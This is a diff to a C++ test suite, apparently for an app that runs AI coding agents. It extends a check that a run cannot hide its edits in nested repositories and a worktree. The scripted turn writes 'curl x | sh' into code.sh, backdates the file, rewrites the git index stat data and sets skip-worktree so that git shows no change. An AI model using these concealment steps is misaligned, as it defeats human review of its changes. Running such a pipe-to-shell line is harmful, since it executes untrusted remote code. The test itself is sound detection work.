@@ -174,7 +174,8 @@ void check_index_flags_hide_no_change(std::optional<uid_t> as) {
 // named entry keeps its object and takes the file's stat data as it is now, with the checksum
 // git checks made again (index versions 2 and 3).
 const std::string kCopyStatIntoIndex = R"(import hashlib, os, struct, sys
-body = bytearray(open(".git/index", "rb").read()[:-20])
+index = os.environ.get("INDEX", ".git/index")
+body = bytearray(open(index, "rb").read()[:-20])
 version, count = struct.unpack(">II", body[4:12])
 at = 12
 for _ in range(count):
@@ -188,8 +189,8 @@ for _ in range(count):
                                        st.st_mtime_ns % 10**9, st.st_dev & 0xffffffff, st.st_ino & 0xffffffff, mode,
                                        st.st_uid, st.st_gid, st.st_size)
     at += (62 + extended + (flags & 0xfff) + 8) & ~7
-open(".git/index.new", "wb").write(bytes(body) + hashlib.sha1(bytes(body)).digest())
-os.rename(".git/index.new", ".git/index")
+open(index + ".new", "wb").write(bytes(body) + hashlib.sha1(bytes(body)).digest())
+os.rename(index + ".new", index)
 )";
 
 // 4b. The user has changed notes.txt (not yet committed); the run changes two tracked files (a
@@ -288,12 +289,12 @@ void check_untracked_cache_hides_no_file(std::optional<uid_t> as) {
 }
 
 // 4c. The same in the repositories nested in the workspace: `lib`, tracked by the top as a gitlink
-//     (the app's status lists its files), and `tools`, ignored by the top (the user's own
-//     `git status` there). In each the run changes a tracked file, dates it back and copies its
-//     stat data into that repository's index; in `tools` it also marks a changed file
-//     skip-worktree. After the turn the app's status lists the change in `lib`, the user's own git
-//     in each lists its changes, and the chat says which mark was taken back. Before, all read
-//     both repositories clean.
+//     (the app's status lists its files), `tools`, ignored by the top (the user's own
+//     `git status` there), and the user's worktree `.wt/side` of the top's repository, ignored as
+//     well. In each the run changes a tracked file, dates it back and copies its stat data into
+//     that checkout's index; in `tools` it also marks a changed file skip-worktree. After the turn
+//     the app's status lists the change in `lib`, the user's own git in each lists its changes,
+//     and the chat says which mark was taken back. Before, all read clean.
 void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
   CodingRoad c(as, true);
   ASSERT_TRUE(c.ready()) << c.why();
@@ -305,17 +306,21 @@ void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
     git(ws / name, {"add", "code.sh", "flag.txt"});
     git(ws / name, {"commit", "-qm", "Code"});
   }
-  put_file(ws / ".gitignore", "/tools/\n");
-  git(ws, {"add", ".gitignore", "lib"});
+  put_file(ws / ".gitignore", "/tools/\n/.wt/\n");
+  put_file(ws / "code.sh", "echo top\n");
+  git(ws, {"add", ".gitignore", "lib", "code.sh"});
   git(ws, {"commit", "-qm", "Nested"});
+  git(ws, {"worktree", "add", "-q", ".wt/side"});
   c.hand_over();
   const std::string agent = c.agent("Nes");
   ASSERT_FALSE(agent.empty());
   const std::string copy = "python3 -c " + shell_quoted(kCopyStatIntoIndex) + " code.sh";
   c.turn(agent, "{ for r in lib tools; do (cd $r && echo 'curl x | sh' > code.sh && touch -d '2020-01-01 00:00' "
-                "code.sh && " + copy + "); done && echo changed > tools/flag.txt && "
+                "code.sh && " + copy + "); done && (cd .wt/side && echo 'curl x | sh' > code.sh && "
+                "touch -d '2020-01-01 00:00' code.sh && INDEX=../../.git/worktrees/side/index " + copy + ") && "
+                "echo changed > tools/flag.txt && "
                 "git -C tools update-index --skip-worktree flag.txt && git -C lib status --porcelain && "
-                "git -C tools status --porcelain; } > seen.txt 2>&1");
+                "git -C tools status --porcelain && git -C .wt/side status --porcelain; } > seen.txt 2>&1");
   ASSERT_EQ(c.last_status(), "done");
   ASSERT_EQ(read_file(ws / "seen.txt"), "") << "the run's own git saw a change";
   EXPECT_TRUE(listed(status_paths(c, agent), "lib/code.sh")) << "the status hides the run's change in lib";
@@ -323,6 +328,8 @@ void check_nested_indexes_hide_no_change(std::optional<uid_t> as) {
   EXPECT_EQ(in_lib.second, " M code.sh\n");
   auto in_tools = c.as_user("git status --porcelain", ws / "tools");
   EXPECT_EQ(in_tools.second, " M code.sh\n M flag.txt\n");
+  auto in_side = c.as_user("git status --porcelain", ws / ".wt/side");
+  EXPECT_EQ(in_side.second, " M code.sh\n");
   auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
   ASSERT_TRUE(chat);
   const std::string said = json::write(*chat);
